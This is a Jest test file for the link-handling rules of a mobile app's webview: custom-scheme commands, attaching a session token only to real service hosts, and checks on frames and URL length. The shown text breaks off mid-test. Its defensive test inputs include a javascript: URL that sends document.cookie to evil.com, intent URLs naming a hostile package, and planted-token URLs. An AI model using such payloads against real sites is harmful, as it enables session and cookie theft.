import {
  decideNavigation,
  isServiceUrl,
  launchPlan,
  launchTarget,
  MAX_TOKEN_RELOADS,
  MAX_URL_LENGTH,
  type NavigationDecision,
  type NavigationInput,
  parseIntent,
  parsePageCommand,
  serviceOriginOf,
  startsForeignPage,
  textWithoutToken,
  TopFrameLoad,
  withoutToken,
} from "./webview_rules";

const HOST = "svc.example.ru";
const SERVICE = { host: HOST, port: "443" };
const SERVICE_PAGE = `https://${HOST}/app/code.html?token=T`;
/** A token of a real length: 32 characters, as the stand-in service gives out. */
const REAL_TOKEN = "pV3q8Zr1xKd0Lw7Ym2Nc5Hb9Tg4Fs6Ja";
/** `prefix` made exactly `length` characters long. */
const padded = (prefix: string, length: number) => prefix + "a".repeat(length - prefix.length);

/**
 * The overrides are spread last, so they win over the defaults, even when the value given is null
 * or undefined. The cases for an unnamed frame need this: `{ isTopFrame: undefined }` replaces the
 * default true, while leaving the key out keeps it.
 */
function decide(url: string, overrides: Partial<NavigationInput> = {}): NavigationDecision {
  return decideNavigation({
    url,
    pageUrls: [SERVICE_PAGE],
    service: SERVICE,
    token: "T",
    isTopFrame: true,
    ...overrides,
  });
}

describe("navigation decision", () => {
  const allow = { kind: "allow" };
  // The whole URL is expected, so each case also fixes where the token goes: after the existing
  // query and before the fragment. `/a?b=1#x?y` becomes `/a?b=1&token=T#x?y`, because the question
  // mark after the hash starts no query. `/a?` already has its question mark and so gets
  // `&token=T`.
  const load = (url: string) => ({ kind: "loadWithToken", url });
  const outside = (url: string) => ({ kind: "openOutside", url });
  const command = (c: object) => ({ kind: "command", command: c });

  test.each<[string, string, Partial<NavigationInput>, object]>([
    // 1. Page commands, before everything else.
    ["vibration", "dodad://vibration", {}, command({ kind: "vibration" })],
    ["logout", "dodad://logout", {}, command({ kind: "logout" })],
    [
      "share",
      "dodad://share?text=Hello+world&image=Pic",
      {},
      command({ kind: "share", text: "Hello world", subject: "Pic" }),
    ],
    [
      "share inside a web link",
      `https://${HOST}/p?x=dodad://share&text=a`,
      {},
      command({ kind: "share", text: "a", subject: undefined }),
    ],
    [
      "command from a subdomain page",
      "dodad://vibration",
      { pageUrls: [`https://m.${HOST}/`] },
      command({ kind: "vibration" }),
    ],
    [
      "command from the top frame",
      "dodad://logout",
      { isTopFrame: true },
      command({ kind: "logout" }),
    ],
    // Not commands: they go on to the next rules.
    ["vibration with a slash", "dodad://vibration/", {}, outside("dodad://vibration/")],
    ["vibration with a query", "dodad://vibration?x=1", {}, outside("dodad://vibration?x=1")],
    ["vibration in capitals", "DODAD://VIBRATION", {}, outside("DODAD://VIBRATION")],
    ["logout with a slash", "dodad://logout/", {}, outside("dodad://logout/")],
    ["share in capitals", "DODAD://SHARE?text=a", {}, outside("DODAD://SHARE?text=a")],

    // 2. Service links without a token: token and headers added, kept inside.
    [
      "service page",
      `https://${HOST}/app/news.html`,
      {},
      load(`https://${HOST}/app/news.html?token=T`),
    ],
    ["with a query", `https://${HOST}/a?id=5`, {}, load(`https://${HOST}/a?id=5&token=T`)],
    ["with an empty query", `https://${HOST}/a?`, {}, load(`https://${HOST}/a?&token=T`)],
    [
      "with target=blank",
      `https://${HOST}/a?target=blank`,
      {},
      load(`https://${HOST}/a?target=blank&token=T`),
    ],
    ["upper-case host", "https://SVC.Example.RU/a", {}, load("https://SVC.Example.RU/a?token=T")],
    ["subdomain", `https://m.${HOST}/a`, {}, load(`https://m.${HOST}/a?token=T`)],
    // Another port is another origin: a web link, without the token.
    ["other port", `https://${HOST}:8443/a`, {}, allow],
    ["with a fragment", `https://${HOST}/a#top`, {}, load(`https://${HOST}/a?token=T#top`)],
    [
      "with a query and a fragment",
      `https://${HOST}/a?b=1#x?y`,
      {},
      load(`https://${HOST}/a?b=1&token=T#x?y`),
    ],
    ["no token held", `https://${HOST}/a`, { token: null }, load(`https://${HOST}/a?token=null`)],
    ["with the app's token", `https://${HOST}/a?id=5&token=T`, {}, allow],
    // The token never goes outside: a service address with it stays in the tab.
    ["with the app's token and target=blank", `https://${HOST}/a?target=blank&token=T`, {}, allow],
    [
      "with the app's token and target=blank, from a foreign page",
      `https://${HOST}/a?token=T&target=blank`,
      { pageUrls: ["https://evil.com/"] },
      allow,
    ],
    [
      "with the app's token and target=blank, from an unnamed frame",
      `https://${HOST}/a?target=blank&token=T`,
      { isTopFrame: undefined },
      allow,
    ],

    // Hostile or foreign hosts are no service links: no token, no header.
    ["look-alike prefix", `https://evil-${HOST}/a`, {}, allow],
    ["service host as a subdomain of another", `https://${HOST}.evil.com/a`, {}, allow],
    ["service host as the user part", `https://${HOST}@evil.com/`, {}, allow],
    ["scheme http", `http://${HOST}/a`, {}, allow],
    ["host in the path", `https://evil.com/${HOST}/a`, {}, allow],
    ["host in the query", `https://evil.com/?next=${HOST}`, {}, allow],
    ["trailing dot", `https://${HOST}./a`, {}, allow],
    ["host as a suffix without a dot", `https://x${HOST}/a`, {}, allow],

    // 3. and 4. Web links load in place; the rest goes outside.
    ["web link", "https://www.youtube.com/watch?v=1", {}, allow],
    [
      "web link with target=blank",
      "https://evil.com/a?target=blank",
      {},
      outside("https://evil.com/a?target=blank"),
    ],
    ["telephone", "tel:+7%20900%20123", {}, outside("tel:+7%20900%20123")],
    ["mail", "mailto:a@b.ru?subject=%D0%9F", {}, outside("mailto:a@b.ru?subject=%D0%9F")],
    ["other scheme", "whatsapp://send?text=hi", {}, outside("whatsapp://send?text=hi")],
  ])("%s: %s", (_name, url, overrides, expected) => {
    expect(decide(url, overrides)).toEqual(expected);
  });

  // A command needs every known page URL to be a service page, at least one such URL, and a frame
  // known to be the top one. Each row breaks one of these conditions. The empty list needs its own
  // row because a plain "every page matches" check is true for an empty list. The two mixed lists
  // hold that the position of the foreign page makes no difference.
  test.each<[string, Partial<NavigationInput>]>([
    ["a foreign page", { pageUrls: ["https://evil.com/"] }],
    ["a service page while a foreign one loads", { pageUrls: [SERVICE_PAGE, "https://evil.com/"] }],
    ["a foreign page while a service one loads", { pageUrls: ["https://evil.com/", SERVICE_PAGE] }],
    ["a page whose load gave no URL", { pageUrls: [SERVICE_PAGE, ""] }],
    ["no known page", { pageUrls: [] }],
    ["the service host over http", { pageUrls: [`http://${HOST}/`] }],
    ["a look-alike host", { pageUrls: [`https://${HOST}.evil.com/`] }],
    ["the service host on another port", { pageUrls: [`https://${HOST}:8444/app/code.html`] }],
    ["a page whose URL is overlong", { pageUrls: [padded(`${SERVICE_PAGE}&x=`, 2_000_000)] }],
    ["a sub-frame", { isTopFrame: false }],
    ["a frame the platform does not name", { isTopFrame: undefined }],
  ])("from %s, commands are refused and no other app is started", (_name, overrides) => {
    for (const url of ["dodad://vibration", "dodad://logout", "dodad://share?text=x"]) {
      // Just the kind is compared, because a refusal also carries the command that was refused, as
      // the case of the local service on another port shows.
      expect(decide(url, overrides)).toMatchObject({ kind: "refusedCommand" });
    }
    // From a service page in the top frame, links of this sort are handed to another app; here
    // they must end in `cancel`. The last one differs from a command by its final slash, so it is
    // expected to be cancelled like any unknown scheme and not reported as a refused command.
    for (const url of [
      "sms:+79001234567?body=hi",
      "tel:+79001234567",
      "mailto:a@b.ru",
      "market://details?id=com.evil",
      "intent://scan/#Intent;scheme=https;package=com.evil;end",
      "whatsapp://send?text=hi",
      "dodad://vibration/",
    ]) {
      expect(decide(url, overrides)).toEqual({ kind: "cancel" });
    }
  });

  // Which allowed navigation makes the page it loads the sender of the next ones, before
  // its load start is reported: a service page's commands stay honoured.
  test.each<[string, string, boolean | undefined, boolean]>([
    ["a service page with the app's token", `https://${HOST}/a?token=T`, true, false],
    ["a service page, the frame not named", `https://${HOST}/a?token=T`, undefined, false],
    ["a subdomain's page", `https://m.${HOST}/a?token=T`, true, false],
    ["another site's page", "https://evil.com/", true, true],
    ["another site's page, the frame not named", "https://evil.com/", undefined, true],
    ["the service host over http", `http://${HOST}/a`, true, true],
    ["another site's page in a sub-frame", "https://evil.com/", false, false],
  ])("%s (%s, top frame %s) starts a foreign page: %s", (_name, url, isTopFrame, expected) => {
    expect(startsForeignPage(url, isTopFrame, SERVICE)).toBe(expected);
  });

  // A foreign page may still send the user to another web page, in the tab or outside.
  test.each([
    ["https://www.youtube.com/watch?v=1", allow],
    ["https://evil.com/a?target=blank", outside("https://evil.com/a?target=blank")],
  ])("from a foreign page, %s", (url, expected) => {
    // The frame is still the top one here. In a sub-frame or an unnamed frame the same
    // `target=blank` link loads in place, as the frame cases below expect.
    expect(decide(url, { pageUrls: ["https://evil.com/"] })).toEqual(expected);
  });

  describe("the app's own token, and no other", () => {
    const PLANTED = "Qe7Rt2Yu9Io4Pa1Sd6Fg3Hj8Kl0Zx5Cv";
    // Tested on the query's `token` parameter, not on the text "token".
    test.each<[string, string, Partial<NavigationInput>, object]>([
      [
        "another token",
        "https://svc.example.ru/a?token=X",
        {},
        load("https://svc.example.ru/a?token=T"),
      ],
      [
        "another token among other parameters",
        "https://svc.example.ru/a?id=5&token=X&b=2",
        {},
        load("https://svc.example.ru/a?id=5&token=T&b=2"),
      ],
      [
        "another token from a foreign page",
        "https://svc.example.ru/app/code.html?token=planted",
        { pageUrls: ["https://evil.com/"] },
        load("https://svc.example.ru/app/code.html?token=T"),
      ],
      [
        "the app's token, then another",
        "https://svc.example.ru/a?token=T&x=1&token=X",
        {},
        load("https://svc.example.ru/a?token=T&x=1"),
      ],
      [
        "another token, then the app's",
        "https://svc.example.ru/a?token=X&token=T&x=1",
        {},
        load("https://svc.example.ru/a?token=T&x=1"),
      ],
      [
        "an empty token",
        "https://svc.example.ru/a?token=",
        {},
        load("https://svc.example.ru/a?token=T"),
      ],
      [
        "a token without a value",
        "https://svc.example.ru/a?token",
        {},
        load("https://svc.example.ru/a?token=T"),
      ],
      [
        "a token whose name is escaped",
        "https://svc.example.ru/a?%74%6Fken=X",
        {},
        load("https://svc.example.ru/a?token=T"),
      ],
      [
        "another token, the rest kept as written",
        "https://svc.example.ru/a?q=%D0%96+x&token=X&r=a%2Bb#p?token=X",
        {},
        load("https://svc.example.ru/a?q=%D0%96+x&token=T&r=a%2Bb#p?token=X"),
      ],
      [
        "another token with target=blank",
        "https://svc.example.ru/a?target=blank&token=X",
        {},
        load("https://svc.example.ru/a?target=blank&token=T"),
      ],
      // Tokens of a real length.
      [
        "another token of a real length",
        `https://svc.example.ru/a?id=5&token=${PLANTED}`,
        { token: REAL_TOKEN },
        load(`https://svc.example.ru/a?id=5&token=${REAL_TOKEN}`),
      ],
      [
        "another token of a real length, then the app's",
        `https://svc.example.ru/a?token=${PLANTED}&token=${REAL_TOKEN}`,
        { token: REAL_TOKEN },
        load(`https://svc.example.ru/a?token=${REAL_TOKEN}`),
      ],
      // Each letter of the name may come escaped, in either case of hex.
      [
        "a token whose 'k' is escaped",
        "https://svc.example.ru/a?to%6Ben=X",
        {},
        load("https://svc.example.ru/a?token=T"),
      ],
      [
        "a token whose 'n' is escaped",
        "https://svc.example.ru/a?toke%6E=X",
        {},
        load("https://svc.example.ru/a?token=T"),
      ],
      [
        "a token whose name is escaped in lower-case hex",
        "https://svc.example.ru/a?%74%6f%6b%65%6e=X",
        {},
        load("https://svc.example.ru/a?token=T"),
      ],
      [
        "another token after an empty parameter",
        "https://svc.example.ru/a?&token=EVIL",
        {},
        load("https://svc.example.ru/a?&token=T"),
      ],
      [
        "another token with a malformed escape",
        "https://svc.example.ru/a?token=EVIL%",
        {},
        load("https://svc.example.ru/a?token=T"),
      ],
      [
        "a token other than 'null' while none is held",
        "https://svc.example.ru/a?token=X",
        { token: null },
        load("https://svc.example.ru/a?token=null"),
      ],
      // "token" elsewhere than as the name of a query parameter.
      [
        "in the path",
        "https://svc.example.ru/tokens/",
        {},
        load("https://svc.example.ru/tokens/?token=T"),
      ],
      [
        "in another parameter's name",
        "https://svc.example.ru/a?csrf_token=abc",
        {},
        load("https://svc.example.ru/a?csrf_token=abc&token=T"),
      ],
      [
        "as a longer name",
        "https://svc.example.ru/a?tokens=1",
        {},
        load("https://svc.example.ru/a?tokens=1&token=T"),
      ],
      [
        "in capitals",
        "https://svc.example.ru/a?Token=X",
        {},
        load("https://svc.example.ru/a?Token=X&token=T"),
      ],
      [
        "in another parameter's value",
        "https://svc.example.ru/a?next=%2Fb%3Ftoken%3DX",
        {},
        load("https://svc.example.ru/a?next=%2Fb%3Ftoken%3DX&token=T"),
      ],
      [
        "in the fragment",
        "https://svc.example.ru/a#token=X",
        {},
        load("https://svc.example.ru/a?token=T#token=X"),
      ],
      // The app's token: loaded as it is, so nothing loops.
      ["the app's token", "https://svc.example.ru/a?token=T", {}, allow],
      ["the app's token twice", "https://svc.example.ru/a?token=T&x=1&token=T", {}, allow],
      ["the app's token, escaped", "https://svc.example.ru/a?token=%54", {}, allow],
      [
        "the app's token of a real length",
        `https://svc.example.ru/a?id=5&token=${REAL_TOKEN}`,
        { token: REAL_TOKEN },
        allow,
      ],
      [
        "'null' while no token is held",
        "https://svc.example.ru/a?token=null",
        { token: null },
        allow,
      ],
    ])("%s: %s", (_name, url, overrides, expected) => {
      expect(decide(url, overrides)).toEqual(expected);
    });

    // The URL produced by the first decision may be put to the rules again when it loads. If the
    // second answer were `loadWithToken` too, the page would be reloaded without end. For
    // instance, `/a?token=X&token=Y#f` becomes `/a?token=T#f`, which must then be allowed.
    test("a link that comes back with the app's token is let through", () => {
      for (const url of [
        "https://svc.example.ru/a?token=X",
        "https://svc.example.ru/a?q=1",
        "https://svc.example.ru/a?token=X&token=Y#f",
      ]) {
        const first = decide(url);
        expect(first.kind).toBe("loadWithToken");
        // The cast is needed because not every kind of decision has a `url`, and the `expect`
        // above does not narrow the type for the compiler.
        expect(decide((first as { url: string }).url)).toEqual(allow);
      }
    });
  });

  describe("frames", () => {
    const cancel = { kind: "cancel" };
    const subFrame = { isTopFrame: false };
    // Undefined is a third state, neither true nor false. Treating it as false would leave service
    // links without their token, and treating it as true would let such a frame start other apps.
    const unknown = { isTopFrame: undefined };

    // A sub-frame is not the tab: it loads web pages in its place, and nothing else.
    test.each<[string, string, object]>([
      ["a service page without the token", `https://${HOST}/ad.html`, allow],
      ["a service page with target=blank", `https://${HOST}/a?target=blank`, allow],
      ["a foreign page", "https://ads.example/frame", allow],
      ["a foreign page with target=blank", "https://ads.example/?target=blank", allow],
      ["a page over http", "http://ads.example/", allow],
      ["about:blank", "about:blank", allow],
      ["about:srcdoc", "about:srcdoc", allow],
      ["about:blank with a fragment", "about:blank#x", allow],
      ["another about page", "about:config", cancel],
      ["about:blankx", "about:blankx", cancel],
      ["script ending in about:blank", "javascript:alert(1)//about:blank", cancel],
      [
        "a page ending in about:srcdoc",
        "data:text/html,<script>alert(1)</script>#about:srcdoc",
        cancel,
      ],
      ["telephone", "tel:+79001234567", cancel],
      ["mail", "mailto:a@b.ru", cancel],
      ["intent", "intent://scan/#Intent;scheme=https;package=com.evil;end", cancel],
      ["javascript", "javascript:alert(1)", cancel],
      ["data", "data:text/html,<b>x</b>", cancel],
      ["a command look-alike", "dodad://vibration/", cancel],
    ])("from a sub-frame, %s: %s", (_name, url, expected) => {
      expect(decide(url, subFrame)).toEqual(expected);
    });

    // Where the platform does not name the frame, a service link still gets its token
    // (the top frame's path), but nothing is opened outside.
    test.each<[string, string, object]>([
      ["a service page without the token", `https://${HOST}/a`, load(`https://${HOST}/a?token=T`)],
      ["a foreign page", "https://ads.example/", allow],
      ["a foreign page with target=blank", "https://ads.example/?target=blank", allow],
      ["telephone", "tel:+79001234567", cancel],
      ["market", "market://details?id=x", cancel],
      ["javascript", "javascript:alert(1)", cancel],
    ])("from an unnamed frame, %s: %s", (_name, url, expected) => {
      expect(decide(url, unknown)).toEqual(expected);
    });
  });

  describe("hostile URLs", () => {
    const cancel = { kind: "cancel" };
    const LOCAL = { host: "localhost", port: "8443" };

    test.each<[string, string, Partial<NavigationInput>, object]>([
      // Length: cancelled unread, whatever rule it would meet.
      ["overlong service link", padded(`https://${HOST}/a?x=`, 2_000_000), {}, cancel],
      ["overlong command", padded("dodad://share?text=", MAX_URL_LENGTH + 1), {}, cancel],
      ["overlong web link", padded("https://evil.com/?q=", MAX_URL_LENGTH + 1), {}, cancel],
      ["overlong outside link", padded("https://evil.com/?target=blank&q=", 2_000_000), {}, cancel],
      ["overlong telephone link", padded("tel:+7", MAX_URL_LENGTH + 1), {}, cancel],
      ["a web link at the limit", padded("https://evil.com/?q=", MAX_URL_LENGTH), {}, allow],
      // Service URLs are short: 8 KiB is the most the decision reads.
      [
        "a service link of 8 KiB",
        padded(`https://${HOST}/a?x=`, 8192),
        {},
        load(`${padded(`https://${HOST}/a?x=`, 8192)}&token=T`),
      ],
      ["a service link of 8 KiB and one more", padded(`https://${HOST}/a?x=`, 8193), {}, cancel],
      ["a web link of 8 KiB and one more", padded("https://evil.com/?q=", 8193), {}, cancel],

      // Port: the service's own, 443 unless its base URL names one.
      ["service host on 8444", `https://${HOST}:8444/`, {}, allow],
      ["subdomain on 8443", `https://m.${HOST}:8443/a`, {}, allow],
      [
        "service host on 443 written out",
        `https://${HOST}:443/a`,
        {},
        load(`https://${HOST}:443/a?token=T`),
      ],
      [
        "local service on its port",
        "https://localhost:8443/a",
        { service: LOCAL },
        load("https://localhost:8443/a?token=T"),
      ],
      ["local server on another port", "https://localhost:8444/a", { service: LOCAL }, allow],
      ["local server on the default port", "https://localhost/a", { service: LOCAL }, allow],
      [
        "local service on another port sends no command",
        "dodad://logout",
        { service: LOCAL, pageUrls: ["https://localhost:9999/"] },
        { kind: "refusedCommand", command: { kind: "logout" } },
      ],

      // Schemes: only http and https load inside; script and local content never load.
      ["javascript", "javascript:fetch('https://evil.com/?'+document.cookie)", {}, cancel],
      ["javascript in capitals", "JAVASCRIPT:location='http://evil.com/'", {}, cancel],
      ["data", "data:text/html,<a href='https://evil.com'>x</a>", {}, cancel],
      ["blob", `blob:https://${HOST}/0b5c3f1e-8d2a-4a7e-9c1b-2f6d7e8a9b0c`, {}, cancel],
      ["file", "file:///sdcard/Download/http.html", {}, cancel],
      [
        "intent",
        "intent://scan/#Intent;scheme=https;package=com.evil;end",
        {},
        outside("intent://scan/#Intent;scheme=https;package=com.evil;end"),
      ],
      [
        "other scheme naming http",
        "market://details?id=http.app",
        {},
        outside("market://details?id=http.app"),
      ],
      ["https in capitals", "HTTPS://www.youtube.com/", {}, allow],

      // Escaped host parts: the parsed host decides.
      [
        "escaped letters of the service host",
        `https://%73vc.example.ru/a`,
        {},
        load("https://%73vc.example.ru/a?token=T"),
      ],
      [
        "escaped slash in the user part",
        `https://evil.example%2F@${HOST}/a`,
        {},
        load(`https://evil.example%2F@${HOST}/a?token=T`),
      ],
      [
        "escaped slash in the user part, with the token and target=blank",
        `https://evil.example%2F@${HOST}/?token=T&target=blank`,
        {},
        allow,
      ],
      ["escaped service host in the user part", `https://${HOST}%2F@evil.com/a`, {}, allow],
      ["escaped dot after the host", `https://${HOST}%2E/a`, {}, allow],

      // The host is read as a URL parser reads it, whatever surrounds it.
      [
        "user and password",
        "https://u:p@svc.example.ru/a",
        {},
        load("https://u:p@svc.example.ru/a?token=T"),
      ],
      ["no path", "https://svc.example.ru?x=1", {}, load("https://svc.example.ru?x=1&token=T")],
      [
        "no path, a fragment",
        "https://svc.example.ru#x?y",
        {},
        load("https://svc.example.ru?token=T#x?y"),
      ],
      ["a backslash ends the host", "https://evil.com\\@svc.example.ru/", {}, allow],
      ["a question mark ends the host", "https://evil.com?@svc.example.ru/", {}, allow],
      ["a hash ends the host", "https://evil.com#@svc.example.ru/", {}, allow],
      [
        "two at signs",
        "https://a@evil.com@svc.example.ru/",
        {},
        load("https://a@evil.com@svc.example.ru/?token=T"),
      ],
      // What a parser drops, the decision drops too.
      [
        "spaces around",
        "  https://svc.example.ru/a \n",
        {},
        load("https://svc.example.ru/a?token=T"),
      ],
      [
        "a tab in the host",
        "https://svc.exa\tmple.ru/a",
        {},
        load("https://svc.example.ru/a?token=T"),
      ],
      [
        "a newline in the token's name",
        "https://svc.example.ru/a?to\nken=X",
        {},
        load("https://svc.example.ru/a?token=T"),
      ],
      [
        "a tab in the scheme",
        "ht\ttps://svc.example.ru/a",
        {},
        load("https://svc.example.ru/a?token=T"),
      ],
      // A host that no parser takes, or longer than any host name, leads nowhere.
      ["a space in the host", "https://exa mple.com/", {}, cancel],
      ["a bad port", "https://svc.example.ru:44x/", {}, cancel],
      ["a host of 1200 characters", `https://${"a.".repeat(593)}${HOST}/`, {}, cancel],
    ])("%s", (_name, url, overrides, expected) => {
      expect(decide(url, overrides)).toEqual(expected);
    });
  });

  // The URL whose host ends in a dot is the telling one: a subdomain check that only asks whether
  // the host ends with a dot plus the service host would accept it when the service host is empty.
  test.each(["https://svc.example.ru/", "https://a/", "https://evil.com./"])(
    "an empty service host matches nothing: %s",
    (url) => {
      const service = { host: "", port: "443" };
      expect(isServiceUrl(url, service)).toBe(false);
      // The trailing "a" merely gives the URL a path. `allow` shows that the link is still usable
      // as a web link but gets no token.
      expect(decide(`${url}a`, { service })).toEqual(allow);
    },
  );

  test.each([
    ["https://svc.example.ru", { host: "svc.example.ru", port: "443" }],
    ["https://svc.example.ru:443", { host: "svc.example.ru", port: "443" }],
    ["https://localhost:8443", { host: "localhost", port: "8443" }],
  ])("the service origin of %s", (serviceBaseUrl, expected) => {
    // The host passed in is the very one expected, so what the rows really test is the port: taken
    // from the base URL when written there, otherwise "443".
    expect(serviceOriginOf({ serviceBaseUrl, serviceHost: expected.host })).toEqual(expected);
  });
});

describe("parsePageCommand", () => {
  test.each([
    ["dodad://share?text=Hello+world&image=Pic", "Hello world", "Pic"],
    ["dodad://share?text=%D0%9F%D1%80%D0%B8%D0%B2%D0%B5%D1%82%20%2B1", "Привет +1", undefined],
    ["dodad://share", undefined, undefined],
    ["dodad://share/?image=a%26b&text=", "", "a&b"],
    ["dodad://share?text=a#frag", "a", undefined],
    [`https://${HOST}/p?text=A&next=dodad://share`, "A", undefined],
    ["xdodad://share?image=I", undefined, "I"],
    ["dodad://share?text=bad%E0%A4", "bad\uFFFD", undefined],
  ])("%s shares text %p with subject %p", (url, text, subject) => {
    // An empty `text=` must come out as an empty string and a missing one as undefined; `toEqual`
    // tells these two apart.
    expect(parsePageCommand(url)).toEqual({ kind: "share", text, subject });
  });

  // Vibration and logout must match the entire string, and letter case counts for share as well.
  // No trimming happens here, so a leading space is enough to make the result null. In
  // `decideNavigation`, a URL that is no command goes on to the later rules.
  test.each([
    "dodad://vibration/",
    "dodad://vibration?x",
    "Dodad://vibration",
    "dodad://VIBRATION",
    " dodad://logout",
    "dodad://logout#",
    "dodad://logout?next=/",
    "dodad://Share",
    "https://svc.example.ru/app/code.html",
    "",
  ])("%p is no command", (url) => {
    expect(parsePageCommand(url)).toBeNull();
  });
});

describe("launchTarget", () => {
  test.each([
    ["mailto:a@b.ru?subject=%D0%9F%20x", "mailto:a@b.ru?subject=%D0%9F%20x"],
    ["tel:+7%20(900)%20123", "tel:+7(900)123"],
    ["tel:+7 900", "tel:+7900"],
    ["https://evil.com/?q=a+b%2Bc", "https://evil.com/?q=a+b+c"],
    ["https://x.ru/%D0%BF%D1%80%D0%B8", "https://x.ru/при"],
    ["whatsapp://send?text=hello%20world", "whatsapp://send?text=helloworld"],
    ["https://x.ru/a%2F%2Fevil.com", "https://x.ru/a//evil.com"],
    // Where decoding would change the host, the URL goes undecoded.
    [
      "https://evil.example%2F@svc.example.ru/?token=T&target=blank",
      "https://evil.example%2F@svc.example.ru/?token=T&target=blank",
    ],
    ["https://a.ru%3F@svc.example.ru/?token=T", "https://a.ru%3F@svc.example.ru/?token=T"],
    ["https://a.ru%23@svc.example.ru/?token=T", "https://a.ru%23@svc.example.ru/?token=T"],
    ["https://svc.example.ru%5C@evil.com/", "https://svc.example.ru%5C@evil.com/"],
    // A backslash ends the host of every scheme that a parser reads as the web's.
    ["http://evil.example%5C@svc.example.ru/", "http://evil.example%5C@svc.example.ru/"],
    ["ws://evil.example%5C@svc.example.ru/", "ws://evil.example%5C@svc.example.ru/"],
    ["wss://evil.example%5C@svc.example.ru/", "wss://evil.example%5C@svc.example.ru/"],
    ["ftp://evil.example%5C@svc.example.ru/", "ftp://evil.example%5C@svc.example.ru/"],
    // Decoded, the host no longer reads (a port past 65535): the URL goes as it came.
    ["https://x.ru%3A99999%2F@svc.example.ru/", "https://x.ru%3A99999%2F@svc.example.ru/"],
  ])("%s is opened as %s", (url, expected) => {
    expect(launchTarget(url)).toBe(expected);
  });

  test.each(["https://x.ru/%E0%A4%A", "https://x.ru/%FF", "tel:%"])(
    "%s, not valid UTF-8 once decoded, is not opened",
    (url) => {
      // Standard decoding throws on these inputs: an escape lacking its second digit, a byte that
      // cannot occur in UTF-8, and a lone percent sign. The function has to turn that into null,
      // so a caller must handle null as "do not open".
      expect(launchTarget(url)).toBeNull();
    },
  );
});

describe("a page that the app had cancelled and that loaded all the same", () => {
  const fromCancelled = { fromCancelledPage: true };

  // Shown from a service page, whatever the page tracking says: it counts as another
  // site's page, and opens nothing outside.
  test.each<[string, string, object]>([
    ["logout", "dodad://logout", { kind: "refusedCommand", command: { kind: "logout" } }],
    ["vibration", "dodad://vibration", { kind: "refusedCommand", command: { kind: "vibration" } }],
    ["sms", "sms:+79001234567?body=hi", { kind: "cancel" }],
    ["telephone", "tel:+79001234567", { kind: "cancel" }],
    ["intent", "intent://scan/#Intent;scheme=zxing;end", { kind: "cancel" }],
    ["a web page marked target=blank", "https://evil.com/?target=blank", { kind: "cancel" }],
    ["a web page", "https://evil.com/next", { kind: "allow" }],
    [
      "a service page without the token",
      `https://${HOST}/a`,
      { kind: "loadWithToken", url: `https://${HOST}/a?token=T` },
    ],
  ])("%s: %s", (_name, url, expected) => {
    expect(decide(url, fromCancelled)).toEqual(expected);
  });
});

describe("reloads with the token in one top-frame load", () => {
  const bare = `https://${HOST}/app/news.html`;
  const own = `${bare}?token=T`;

  // What a service link becomes when the load has reloaded `reloaded` already.
  test.each<[string, string, string[], object]>([
    ["the first time", bare, [], { kind: "loadWithToken", url: own }],
    [
      "after another address",
      bare,
      [`https://${HOST}/x?token=T`],
      { kind: "loadWithToken", url: own },
    ],
    ["again, without the token: as the service sends it", bare, [own], { kind: "allow" }],
    [
      "again, marked target=blank: in the tab, as the service sends it",
      `${bare}?target=blank`,
      [`${bare}?target=blank&token=T`],
      { kind: "allow" },
    ],
    // A planted session never loads, not even the second time.
    ["again, with another token", `${bare}?token=X`, [own], { kind: "cancel" }],
    [
      "again, with another token after an empty parameter",
      `${bare}?&token=X`,
      [`${bare}?&token=T`],
      { kind: "cancel" },
    ],
    [
      "again, with the app's token and another",
      `${bare}?token=T&token=X`,
      [own],
      { kind: "cancel" },
    ],
    ["with the app's token, whatever came before", own, [own], { kind: "allow" }],
    [
      `after ${MAX_TOKEN_RELOADS} other addresses`,
      bare,
      Array.from({ length: MAX_TOKEN_RELOADS }, (_, i) => `https://${HOST}/r${i}?token=T`),
      { kind: "allow" },
    ],
    [
      `after ${MAX_TOKEN_RELOADS - 1} other addresses`,
      bare,
      Array.from({ length: MAX_TOKEN_RELOADS - 1 }, (_, i) => `https://${HOST}/r${i}?token=T`),
      { kind: "loadWithToken", url: own },
    ],
  ])("a service link %s", (_name, url, reloaded, expected) => {
    expect(decide(url, { reloaded: new Set(reloaded) })).toEqual(expected);
  });

  type Step = "reload" | "begin" | "started" | "stopped";
  /** The tab's top-frame load after `steps`, then the same link once more. */
  function afterSteps(steps: Step[]): NavigationDecision {
    const load = new TopFrameLoad();
    for (const step of steps) {
      if (step !== "reload") {
        load[step]();
        continue;
      }
      const decision = decide(bare, { reloaded: load.reloaded });
      expect(decision).toEqual({ kind: "loadWithToken", url: own });
      load.reloadedWithToken(own);
    }
    return decide(bare, { reloaded: load.reloaded });
  }

  test.each<[string, Step[], NavigationDecision["kind"]]>([
    // The service sends the tab back without the token: Android asks about the redirect
    // before any start; iOS reports the reload's start as it lets it through.
    ["a redirect of the reload", ["reload"], "allow"],
    ["a redirect of the reload, after its start", ["reload", "started"], "allow"],
    // Android's end of a cancelled navigation, or a same-page change: no page of it loaded.
    ["a stop without a start", ["reload", "stopped"], "allow"],
    [
      "the next link, once a page of the load has loaded",
      ["reload", "started", "stopped"],
      "loadWithToken",
    ],
    ["a load of the app's own, or the user's link", ["reload", "begin"], "loadWithToken"],
    [
      "a link of a page loaded before",
      ["started", "stopped", "reload", "started", "stopped"],
      "loadWithToken",
    ],
  ])("%s: %s", (_name, steps, expected) => {
    expect(afterSteps(steps).kind).toBe(expected);
  });
});

describe("the token never leaves the app", () => {
  const T = "T0k3n";
  const svc = `https://${HOST}`;

  test.each([
    ["https://x.ru/?token=T0k3n", "https://x.ru/"],
    ["https://x.ru/a?id=5&token=T0k3n&b=2", "https://x.ru/a?id=5&b=2"],
    ["https://x.ru/a?token=T0k3n&id=5", "https://x.ru/a?id=5"],
    ["https://x.ru/a?id=5&token=T0k3n#top", "https://x.ru/a?id=5#top"],
    ["https://x.ru/a?token=T0k3n#top", "https://x.ru/a#top"],
    ["https://x.ru/a?token=T0k3n&x=1&token=T0k3n", "https://x.ru/a?x=1"],
    // As a server reads it: an escaped value, an escaped name.
    ["https://x.ru/a?token=%54%30k3n", "https://x.ru/a"],
    ["https://x.ru/a?%74oken=T0k3n&q=1", "https://x.ru/a?q=1"],
    // The rest stays as written.
    ["https://x.ru/a?q=%D0%96+x&token=T0k3n&r=a%2Bb", "https://x.ru/a?q=%D0%96+x&r=a%2Bb"],
    ["mailto:a@b.ru?subject=%D0%9F&token=T0k3n", "mailto:a@b.ru?subject=%D0%9F"],
    // Another value is not the app's token: another site's link may need its own.
    ["https://x.ru/a?token=abc", "https://x.ru/a?token=abc"],
